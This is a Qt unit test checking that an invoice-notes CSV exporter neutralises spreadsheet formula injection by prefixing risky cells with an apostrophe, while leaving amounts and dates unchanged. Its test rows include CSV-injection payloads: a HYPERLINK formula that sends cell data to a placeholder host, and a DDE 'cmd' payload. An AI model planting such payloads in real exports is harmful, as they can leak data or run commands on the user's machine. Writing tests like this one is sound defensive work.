// The notes list as CSV: a text a note brought never becomes a spreadsheet formula; what the program
// writes itself (money, dates) is left as it is.

#include "browsing/notecsv.h"

#include <QTest>

using namespace kesta;
using namespace kesta::browsing;

namespace {

// The fields of one CSV line (RFC 4180 quoting, ';' between fields, CRLF at the end).
QStringList fieldsOf(const QString &line)
{
    QStringList fields;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < line.size(); ++i) {
        const QChar c = line.at(i);
        if (quoted) {
            if (c == QLatin1Char('"') && i + 1 < line.size() && line.at(i + 1) == QLatin1Char('"'))
                field += line.at(++i);
            else if (c == QLatin1Char('"'))
                quoted = false;
            else
                field += c;
        } else if (c == QLatin1Char('"')) {
            quoted = true;
        } else if (c == QLatin1Char(';')) {
            fields << field;
            field.clear();
        } else if (line.mid(i) != QLatin1String("\r\n")) {
            field += c;
        } else {
            break;
        }
    }
    fields << field;
    return fields;
}

} // namespace

class TestNoteCsv : public QObject
{
    Q_OBJECT

private slots:
    void formulaStartsAreText_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("cell"); // read back
        QTest::newRow("formula") << "=HYPERLINK(\"http://exemplo.invalid/?d=\"&A1;\"Abrir\")"
                                 << "'=HYPERLINK(\"http://exemplo.invalid/?d=\"&A1;\"Abrir\")";
        QTest::newRow("plus") << "+55 11 5555-0000"
                              << "'+55 11 5555-0000";
        QTest::newRow("minus") << "-2+3+cmd|' /C calc'!A0"
                               << "'-2+3+cmd|' /C calc'!A0";
        QTest::newRow("at") << "@SOMA(1;2)"
                            << "'@SOMA(1;2)";
        QTest::newRow("tab") << "\t=1+1"
                             << "'\t=1+1";
        QTest::newRow("carriage return") << "\r=1+1"
                                         << "'\r=1+1";
        QTest::newRow("plain name") << "FORNECEDOR = LTDA - ME"
                                    << "FORNECEDOR = LTDA - ME";
        QTest::newRow("quote already") << "'ASPAS'"
                                       << "'ASPAS'";
        QTest::newRow("empty") << ""
                               << "";
    }
    void formulaStartsAreText()
    {
        QFETCH(QString, name);
        QFETCH(QString, cell);
        NoteRow r;
        r.chave = QStringLiteral("35230511222333000181550010000012341000012345");
        r.nrNota = QStringLiteral("1234");
        r.razaoSocial = name;
        r.nomeCliente = name;
        const QStringList f = fieldsOf(notesCsvLine(r));
        QCOMPARE(f.size(), 14);
        QCOMPARE(f.at(2), cell);
        QCOMPARE(f.at(4), cell);
        QCOMPARE(f.at(13), r.chave);
    }

    // Money and dates are the program's own: a negative value keeps its sign, dates their form.
    void numbersAndDatesUnchanged()
    {
        NoteRow r;
        r.valorNull = false;
        r.valorCents = -123456;
        r.emissao = NoteRow::stampOf(QDateTime(QDate(2023, 5, 2), QTime(8, 30)));
        r.entrega = NoteRow::dayOf(QDate(2023, 5, 3));
        r.lote = 7;
        r.loteNull = false;
        const QStringList f = fieldsOf(notesCsvLine(r));
        QCOMPARE(f.at(5), QStringLiteral("02/05/2023 08:30"));
        QCOMPARE(f.at(6), QStringLiteral("-1234,56"));
        QCOMPARE(f.at(7), QStringLiteral("03/05/2023"));
        QCOMPARE(f.at(12), QStringLiteral("7"));
    }
};

QTEST_GUILESS_MAIN(TestNoteCsv)
#include "tst_notecsv.moc"
